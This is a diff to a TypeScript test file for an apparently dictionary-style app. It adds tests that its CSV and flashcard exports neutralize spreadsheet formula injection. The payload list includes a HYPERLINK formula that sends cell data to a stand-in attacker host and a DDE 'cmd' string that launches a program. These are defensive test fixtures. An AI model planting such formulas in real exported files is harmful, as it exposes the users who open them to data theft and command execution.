@@ -5,7 +5,7 @@ import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
 import { buildTestPackage } from '../../../../tools/build-test-package';
 import { createStorageWorld, type StorageWorld } from '../../../../test/storage/storage-world';
 import { ListNames } from '../../catalogs';
-import { Word } from '../../models';
+import { Word, type Meaning } from '../../models';
 import { NodeSqliteEngine } from '../../platform/node/node-sqlite';
 import { RecordingLogger } from '../../platform/node/recording-logger';
 import { ServiceDictionary } from '../service-dictionary';
@@ -165,6 +165,55 @@ describe('a bad file changes nothing and says so', () => {
     const outcome = await transferOf(w).importText(text);
     expect(outcome).toMatchObject({ ok: false, message: NOTHING_CHANGED });
     expect({ history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') }).toEqual(before);
+  });
+});
+
+describe('cells a spreadsheet would run', () => {
+  const payloads = [
+    '=HYPERLINK("http://attacker.example/?x="&A1,"Error: click")',
+    "+cmd|' /C calc'!A0",
+    '-2+3+cmd|x',
+    '@SUM(1+1)*cmd|x',
+    '\uFF1D1+1',
+    "'=quoted already",
+    "'tis",
+    'a;=1+1',
+  ];
+  const runnable = (cell: string) => /^[=+\-@\t\r\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell);
+
+  it('are written as text in the lists file and read back unchanged', async () => {
+    const w = await storageWith(
+      payloads.map((p, i): [number, string, string] => [i + 1, p, '1']),
+      [[1, payloads[0]!, '1']],
+    );
+    const before = { history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') };
+    const text = await exportedText(w);
+    const cells = parseCsv(text).flat();
+    expect(cells.filter(runnable)).toEqual([]);
+    // A spreadsheet splitting at semicolons sees one cell: it is quoted.
+    expect(text).toContain('"a;=1+1"');
+    await w.storage.deleteAllBookmarkHistory('history');
+    await w.storage.deleteAllBookmarkHistory('bookmark');
+    expect((await transferOf(w).importText(text)).ok).toBe(true);
+    expect({ history: await listOf(w, 'history'), bookmark: await listOf(w, 'bookmark') }).toEqual(before);
+  });
+
+  it('are written as text in the flashcards file', async () => {
+    const source = {
+      loadPronunciations: async (words: Word[]) => (words.forEach((w) => (w.ipa = { US: '@ipa' })), true),
+      loadWordMeaning: async (): Promise<Meaning[]> => [
+        { meanOrder: 1, meaning: payloads[1]!, usageKeyArr: ['0'], usages: {} },
+      ],
+      loadMeanUsage: async (_id: number, means: Meaning[]) => {
+        means[0]!.usages = { '0': { usageOrder: 1, exps: [{ exp: payloads[2]!, sentence: '<b>-</b>1 then' }] } };
+        return true;
+      },
+    };
+    const text = await flashcardFile([new Word(1, payloads[0]!)], source, 'US');
+    const cells = text.trimEnd().split('\t');
+    expect(cells).toHaveLength(5);
+    expect(cells.filter(runnable)).toEqual([]);
+    expect(cells.map((c) => c.replace(/^'/, ''))).toEqual([payloads[0], '@ipa', payloads[1], payloads[2], '-1 then']);
   });
 });
 
